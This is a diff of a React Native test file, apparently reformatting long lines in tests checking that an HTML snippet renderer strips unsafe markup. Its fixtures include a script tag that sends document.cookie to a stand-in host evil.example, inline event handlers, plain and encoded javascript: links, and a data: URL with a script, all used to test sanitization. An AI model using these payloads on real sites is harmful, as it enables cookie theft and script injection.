@@ -19,7 +19,9 @@ const flat = (style: unknown) => StyleSheet.flatten(style as never) as Record<st
 function linkWords(): string[] {
   return screen
     .queryAllByRole('link')
-    .map((link) => (link.props.children as { props: { children: string } }[]).map((part) => part.props.children).join(''));
+    .map((link) =>
+      (link.props.children as { props: { children: string } }[]).map((part) => part.props.children).join(''),
+    );
 }
 
 let launcher: RecordingUrlLauncher;
@@ -31,12 +33,22 @@ beforeEach(() => {
 describe('HtmlSnippetText: what the parent sees', () => {
   // Each row: the snippet, the text on screen, and the links the parent can tap.
   it.each([
-    ['a script tag', '<p>Hurry! Only 3 left<script>fetch("https://evil.example?c="+document.cookie)</script></p>', 'Hurry! Only 3 left', []],
+    [
+      'a script tag',
+      '<p>Hurry! Only 3 left<script>fetch("https://evil.example?c="+document.cookie)</script></p>',
+      'Hurry! Only 3 left',
+      [],
+    ],
     ['an inline handler', '<p onclick="steal()">Tap <b onmouseover="steal()">here</b></p>', 'Tap here', []],
     ['a javascript: link', '<a href="javascript:alert(1)">Claim reward</a>', 'Claim reward', []],
     ['an encoded javascript: link', '<a href="&#x6A;avascript:alert(1)">Claim</a>', 'Claim', []],
     ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">Open</a>', 'Open', []],
-    ['an allowed link', 'See <a href="https://velbani.com/terms">Terms of Sale</a>.', 'See Terms of Sale.', ['Terms of Sale']],
+    [
+      'an allowed link',
+      'See <a href="https://velbani.com/terms">Terms of Sale</a>.',
+      'See Terms of Sale.',
+      ['Terms of Sale'],
+    ],
     ['a link without a scheme', '<a href="www.velbani.com/faq">FAQ</a>', 'FAQ', ['FAQ']],
     ['bold and italic', '<b>Save</b> <i>today</i>', 'Save today', []],
     ['a list', '<ul><li>Scan</li><li>Earn</li></ul>', '•Scan•Earn', []],
@@ -50,8 +62,14 @@ describe('HtmlSnippetText: what the parent sees', () => {
 
   it('bold and italic are drawn in the bold face and slanted', () => {
     render(<HtmlSnippetText html="<b>Bold</b><em>Slanted</em>" textStyle={body} />);
-    expect(flat(screen.getByText('Bold').props.style)).toMatchObject({ fontFamily: 'OpenSans_700Bold', fontSize: 13.5 });
-    expect(flat(screen.getByText('Slanted').props.style)).toMatchObject({ fontStyle: 'italic', fontFamily: 'OpenSans_300Light' });
+    expect(flat(screen.getByText('Bold').props.style)).toMatchObject({
+      fontFamily: 'OpenSans_700Bold',
+      fontSize: 13.5,
+    });
+    expect(flat(screen.getByText('Slanted').props.style)).toMatchObject({
+      fontStyle: 'italic',
+      fontFamily: 'OpenSans_300Light',
+    });
   });
 
   it('class "a" gets the bold #125598 look; class "p" gets the text style and the margins', () => {
@@ -63,7 +81,10 @@ describe('HtmlSnippetText: what the parent sees', () => {
         paragraphMargin={{ top: 1, right: 2, bottom: 3, left: 4 }}
       />,
     );
-    expect(flat(screen.getByText('Call us').props.style)).toMatchObject({ color: '#125598', fontFamily: 'OpenSans_700Bold' });
+    expect(flat(screen.getByText('Call us').props.style)).toMatchObject({
+      color: '#125598',
+      fontFamily: 'OpenSans_700Bold',
+    });
     // The root holds the run with "Call us", then the two blocks.
     const [, classed, plain] = screen.getByTestId('snippet').children as unknown as { props: { style: unknown } }[];
     expect(flat(classed?.props.style)).toEqual({ marginTop: 1, marginRight: 2, marginBottom: 3, marginLeft: 4 });
@@ -127,14 +148,22 @@ describe('LinkedText', () => {
     );
     const links = screen.getAllByRole('link');
     expect(links.map((l) => l.props.children)).toEqual(['Terms of Use', 'Privacy Policy']);
-    expect(flat(links[0]?.props.style)).toMatchObject({ fontFamily: 'OpenSans_700Bold', color: '#00257A', textDecorationLine: 'underline' });
+    expect(flat(links[0]?.props.style)).toMatchObject({
+      fontFamily: 'OpenSans_700Bold',
+      color: '#00257A',
+      textDecorationLine: 'underline',
+    });
     fireEvent.press(links[1]!);
     expect(onLinkTap).toHaveBeenCalledWith('Privacy Policy');
-    expect(screen.getByTestId('linked')).toHaveTextContent('Read the Terms of Use and the Privacy Policy. Terms of Use apply.');
+    expect(screen.getByTestId('linked')).toHaveTextContent(
+      'Read the Terms of Use and the Privacy Policy. Terms of Use apply.',
+    );
   });
 
   it('with a trailing text nothing is a link', () => {
-    render(<LinkedText testID="linked" text="By signing up you agree " trailingText="to our terms" linkWords={['terms']} />);
+    render(
+      <LinkedText testID="linked" text="By signing up you agree " trailingText="to our terms" linkWords={['terms']} />,
+    );
     expect(screen.queryAllByRole('link')).toEqual([]);
     expect(screen.getByTestId('linked')).toHaveTextContent('By signing up you agree to our terms');
   });
@@ -149,7 +178,9 @@ describe('SimpleHtmlScreen', () => {
     render(kit.wrap(<SimpleHtmlScreen title="Terms" html={`<p><a href="${href}">SMS terms</a></p>`} showBack />));
     expect(screen.getByRole('header')).toHaveTextContent('Terms');
     fireEvent.press(screen.getByRole('link'));
-    expect(kit.navigator.calls).toEqual([{ call: 'pushNamedOnRootNavigator', route: '/common_webview_screen', args: { title: '', url } }]);
+    expect(kit.navigator.calls).toEqual([
+      { call: 'pushNamedOnRootNavigator', route: '/common_webview_screen', args: { title: '', url } },
+    ]);
     expect(launcher.launched).toEqual([]);
   });
 });
